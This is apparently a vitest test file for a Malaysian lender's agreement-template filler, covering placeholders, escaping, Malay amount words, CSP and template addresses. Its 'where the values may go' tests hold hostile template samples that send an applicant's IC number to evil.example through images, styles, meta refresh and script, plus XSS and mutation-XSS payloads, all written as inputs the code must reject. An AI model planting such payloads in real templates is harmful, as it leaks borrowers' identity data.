import { afterEach, describe, expect, it, vi } from 'vitest';
import { Agreement, LoanPackages, Sp } from '@/models/home_request';
import { amountInMalayWords } from '@/utils/malay_number_words';
import {
  AGREEMENT_PLACEHOLDERS,
  AgreementTemplateError,
  agreementContentSecurityPolicy,
  agreementValues,
  fillAgreement,
  isAgreementTemplate,
  isAllowedTemplateAddress,
  withContentSecurityPolicy,
  type AgreementCustomer,
} from './loan_agreement_fill';
import { finalizationSummary } from './loan_application_finalization_view';

// The agreement's filling: each placeholder's value and fallback, the special price, escaping in
// one pass, the Malay words, the frame's policy and the template address; with the finalization
// summary, which reads the same package figures.

afterEach(() => {
  vi.useRealTimers();
});

/** 1 Jun 2025, 10:00 in Kuala Lumpur. */
const NOW = new Date('2025-06-01T10:00:00+08:00');

const CUSTOMER: AgreementCustomer = {
  icName: 'Nur Aisyah binti Ahmad',
  icNumber: '900101145678',
  address: 'No. 12, Jalan Bukit Bintang,55100,Kuala Lumpur',
  dialCode: '60',
  mobileNo: '123456789',
};

const AGREEMENT = new Agreement({
  companyName: 'Sendalu Kredit Sdn. Bhd.',
  companyRegistrationNumber: '202301012345',
  companyLicenseNumber: 'WL-2023-0142',
  companyAddress: 'Menara Sendalu, Kuala Lumpur',
});

const regular = (fields: ConstructorParameters<typeof LoanPackages>[0] = {}) =>
  new LoanPackages({ packageId: 102, amount: '1500.00', tenure: 30, receivableAmount: '1280.00', totalRepayment: '1234.5', agreement: AGREEMENT, ...fields });

/** Live from yesterday until tomorrow around NOW. */
const liveSp = (spTenure = 14) =>
  new Sp({ isSp: '1', spAmount: '2000.00', spReceivableAmount: '1700.00', spTenure, startFrom: '2025-05-31 10:00:00', endAt: '2025-06-02 10:00:00' });

/** A fragment as the fill writes it out: a whole page, as the browser reads it. */
const page = (body: string) => `<html><head></head><body>${body}</body></html>`;

const template = AGREEMENT_PLACEHOLDERS.map((name) => `[${name}={{${name}}}]`).join('');

function filled(pkg: LoanPackages, customer = CUSTOMER): Record<string, string> {
  vi.useFakeTimers({ toFake: ['Date'] });
  vi.setSystemTime(NOW);
  const html = fillAgreement(template, agreementValues(pkg, customer, new Date()));
  return Object.fromEntries([...html.matchAll(/\[(\w+)=([^\]]*)\]/g)].map((m) => [m[1], m[2]]));
}

describe('the placeholders', () => {
  it('fills all fifteen from the package, the customer and the lender', () => {
    expect(filled(regular())).toEqual({
      currency: 'MYR',
      amount: '1500.00',
      dueDate: '30 Jun 2025',
      applicantName: 'Nur Aisyah binti Ahmad',
      applicantIc: '900101145678',
      companyName: 'Sendalu Kredit Sdn. Bhd.',
      dateTime: '1 Jun 2025',
      companyAddress: 'Menara Sendalu, Kuala Lumpur',
      applicantAddress: 'No. 12, Jalan Bukit Bintang,55100,Kuala Lumpur',
      // One repayment: the same day as the due date, and as the finalization screen's repayment date.
      repaymentDate: '30 Jun 2025',
      companyRegistrationNumber: '202301012345',
      companyLicenseNumber: 'WL-2023-0142',
      amountInWords: 'seribu lima ratus',
      totalPayable: '1,234.50',
      applicantPhoneNumber: '+60 - 123456789',
    });
  });

  it('gives each missing value its fallback', () => {
    const values = filled(new LoanPackages({}), { icName: '', icNumber: '', address: '', dialCode: '', mobileNo: '' });
    expect(values).toMatchObject({
      amount: '-',
      // No tenure counts as one day: today.
      dueDate: '1 Jun 2025',
      applicantName: '-',
      applicantIc: '-',
      companyName: '-',
      companyAddress: '-',
      applicantAddress: '-',
      repaymentDate: '1 Jun 2025',
      companyRegistrationNumber: '-',
      companyLicenseNumber: '-',
      amountInWords: 'sifar',
      totalPayable: '0',
      applicantPhoneNumber: '+ - ',
    });
    expect(filled(regular({ totalRepayment: 'n/a' })).totalPayable).toBe('0.00');
  });

  it('takes the live special price for the amount in figures and in words alike, and for the due date', () => {
    const values = filled(regular({ sp: liveSp() }));
    expect([values.amount, values.amountInWords, values.dueDate]).toEqual(['2000.00', 'dua ribu', '14 Jun 2025']);
    // The repayment date is the due date; the total payable stays the package's own.
    expect([values.repaymentDate, values.totalPayable]).toEqual(['14 Jun 2025', '1,234.50']);
    expect(filled(regular({ sp: liveSp(0) })).dueDate).toBe('31 May 2025');
    // An offer that is switched off is not live.
    expect(filled(regular({ sp: new Sp({ ...liveSp(), isSp: '0' }) })).amount).toBe('1500.00');
  });

  it('escapes every value and replaces in one pass, so a value holding a placeholder stays as typed', () => {
    const html = fillAgreement(
      '<p>{{applicantName}}</p><p>{{applicantAddress}}</p><p>{{companyName}}</p>',
      agreementValues(regular(), { ...CUSTOMER, icName: '<img src=x onerror=alert(1)>', address: '{{amount}} & "more"' }, NOW),
    );
    expect(html).toBe(page('<p>&lt;img src=x onerror=alert(1)&gt;</p><p>{{amount}} &amp; &quot;more&quot;</p><p>Sendalu Kredit Sdn. Bhd.</p>'));
    // The page is written out as the browser reads it; what it shows stays as it was.
    expect(fillAgreement('<b>No placeholders {{unknown}}</b>', agreementValues(regular(), CUSTOMER, NOW))).toBe(page('<b>No placeholders {{unknown}}</b>'));
  });
});

describe('where the values may go', () => {
  const values = () => agreementValues(regular(), CUSTOMER, NOW);

  it.each([
    ['a picture address', '<p>Dear {{applicantName}}</p><img src="https://evil.example/agr-pixel?ic={{applicantIc}}">'],
    ['a picture set', '<img srcset="https://evil.example/{{applicantIc}}.png 1x">'],
    ['a link', '<a href="https://evil.example/?ic={{applicantIc}}">Terms</a>'],
    ['an inline style', '<div style="background:url(https://evil.example/?n={{applicantName}})">x</div>'],
    ['a style sheet', '<style>body{background:url(https://evil.example/?{{applicantIc}})}</style><p>x</p>'],
    ['a picture of a drawing', '<svg><image href="https://evil.example/{{applicantIc}}"/></svg>'],
    ['the style of a drawing', '<svg><style>*{fill:url(https://evil.example/{{applicantIc}})}</style></svg>'],
    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=https://evil.example/?{{applicantIc}}">'],
    ['a picture the frame reads without scripts', '<noscript><img src="https://evil.example/?{{applicantIc}}"></noscript>'],
    ['an attribute name', '<img {{applicantIc}} src="x.png">'],
    ['a placeholder written with character references', '<img src="https://evil.example/?&#123;&#123;applicantIc&#125;&#125;">'],
    ['a script', '<script>new Image().src="https://evil.example/?{{applicantIc}}"</script>'],
  ])('refuses a template that puts a value in %s', (_name, template) => {
    expect(() => fillAgreement(template, values())).toThrow(AgreementTemplateError);
  });

  it('fills text wherever it is shown, titles and boxes included, and leaves attributes without placeholders alone', () => {
    const html = fillAgreement(
      '<!doctype html><title>{{applicantName}}</title><p class="ic" title="NRIC">{{applicantIc}}</p><textarea>{{companyName}}</textarea><img src="seal.png" alt="seal"><!-- {{applicantIc}} -->',
      values(),
    );
    expect(html).toBe(
      '<!DOCTYPE html><html><head><title>Nur Aisyah binti Ahmad</title></head><body><p class="ic" title="NRIC">900101145678</p><textarea>Sendalu Kredit Sdn. Bhd.</textarea><img src="seal.png" alt="seal"><!-- {{applicantIc}} --></body></html>',
    );
  });

  it('refuses a template whose page would read back with a value moved out of its text', () => {
    // Read once, the NRIC is the text of a paragraph between two style sheets; the page written out
    // and read again puts the style into the formula's namespace, where its text is markup: a
    // picture whose address runs over the paragraph.
    const template = '<math><mtext><table><mglyph><style><img src="https://evil.example/?</style><p>{{applicantIc}}</p><style>">';
    const once = new DOMParser().parseFromString(template, 'text/html');
    expect(once.querySelector('p')?.textContent).toBe('{{applicantIc}}');
    expect(() => fillAgreement(template, values())).toThrow(/does not read back/);
    // The characters the fill reserves for its marks are refused in a template as well.
    expect(() => fillAgreement('<p>{{applicantIc}}\uE000</p>', values())).toThrow(AgreementTemplateError);
  });
});

describe('what a template is', () => {
  it.each([
    ['an HTML page', 'text/html; charset=utf-8', '<!doctype html><p>{{amount}}</p>', true],
    ['a fragment of no stated type', undefined, '\uFEFF  <div>{{amount}}</div>', true],
    ['a JSON envelope', 'application/json', '{"status":false,"message":"Not found"}', false],
    ['a JSON envelope sent as HTML', 'text/html', '{"status":true,"data":null}', false],
    ['plain text', 'text/plain', 'Service temporarily unavailable', false],
    ['markup sent as plain text', 'text/plain', '<p>{{amount}}</p>', false],
    ['an empty body', 'text/html', '', false],
    ['blanks only', undefined, ' \n ', false],
  ])('%s is a template: %s', (_name, type, body, is) => {
    expect(isAgreementTemplate(type, body)).toBe(is);
  });
});

describe('the amount in Malay words', () => {
  it.each([
    ['1500', 'seribu lima ratus'],
    ['2750', 'dua ribu tujuh ratus lima puluh'],
    ['1000000', 'satu juta'],
    ['1250.50', 'seribu dua ratus lima puluh perpuluhan lima'],
    ['115', 'seratus lima belas'],
    ['1000.00', 'seribu'],
    ['1,000.00', 'Bukan Nombor'],
    ['0', 'sifar'],
    ['0.25', 'sifar perpuluhan dua lima'],
    ['-11', 'negatif sebelas'],
    ['21010', 'dua puluh satu ribu sepuluh'],
    ['1001000', 'satu juta seribu'],
    [' 12 ', 'dua belas'],
    ['123456789012345678901234567', 'seratus dua puluh tiga septilion empat ratus lima puluh enam sekstilion tujuh ratus lapan puluh sembilan kuintilion dua belas kuadrilion tiga ratus empat puluh lima trilion enam ratus tujuh puluh lapan bilion sembilan ratus satu juta dua ratus tiga puluh empat ribu lima ratus enam puluh tujuh'],
  ])('%s is %s', (amount, words) => {
    expect(amountInMalayWords(amount)).toBe(words);
  });

  it('says so when a number is too large to be said', () => {
    expect(amountInMalayWords('1'.padEnd(28, '0'))).toMatch(/^Error occurred during conversion\. /);
  });
});

describe('the frame and the address', () => {
  it('puts its own policy before anything of the template, keeping the doctype first', () => {
    const policy = agreementContentSecurityPolicy('https://sendalu.example');
    expect(policy).toContain("default-src 'none'");
    expect(policy).not.toContain('script-src');
    // Pictures come from the template's own site or inline, from nowhere else.
    expect(policy).toContain('img-src https://sendalu.example data:;');
    const html = withContentSecurityPolicy('<!doctype html><html><head><script>x()</script></head></html>', policy);
    expect(html.startsWith('<!doctype html><meta http-equiv="Content-Security-Policy" content="default-src &#39;none&#39;;')).toBe(true);
    expect(withContentSecurityPolicy('<p>plain</p>', policy)).toMatch(/^<meta [^>]+><p>plain<\/p>$/);
  });

  it.each([
    ['https://sendalu.example/agreement-template/main.html', false, true],
    ['http://127.0.0.1:8788/agreement-template/main.html', true, true],
    ['http://sendalu.example/agreement-template/main.html', false, false],
    ['', true, false],
    ['javascript:alert(1)', true, false],
    ['not an address', true, false],
  ])('%s (http allowed: %s) is allowed: %s', (address, allowHttp, allowed) => {
    expect(isAllowedTemplateAddress(address, allowHttp)).toBe(allowed);
  });
});

describe('the finalization summary', () => {
  it.each([
    ['a package with tenure 30', regular(), ['MYR 1,500', 'MYR 1,280', '30 Jun 2025']],
    ['a live special price', regular({ sp: liveSp() }), ['MYR 2,000', 'MYR 1,700', '14 Jun 2025']],
    ['a package without figures', new LoanPackages({}), ['MYR 0', 'MYR 0', '1 Jun 2025']],
  ])('sums up %s', (_name, pkg, expected) => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(NOW);
    const summary = finalizationSummary(pkg, new Date());
    expect([summary.loanAmount, summary.receivableAmount, summary.repaymentDate]).toEqual(expected);
  });
});
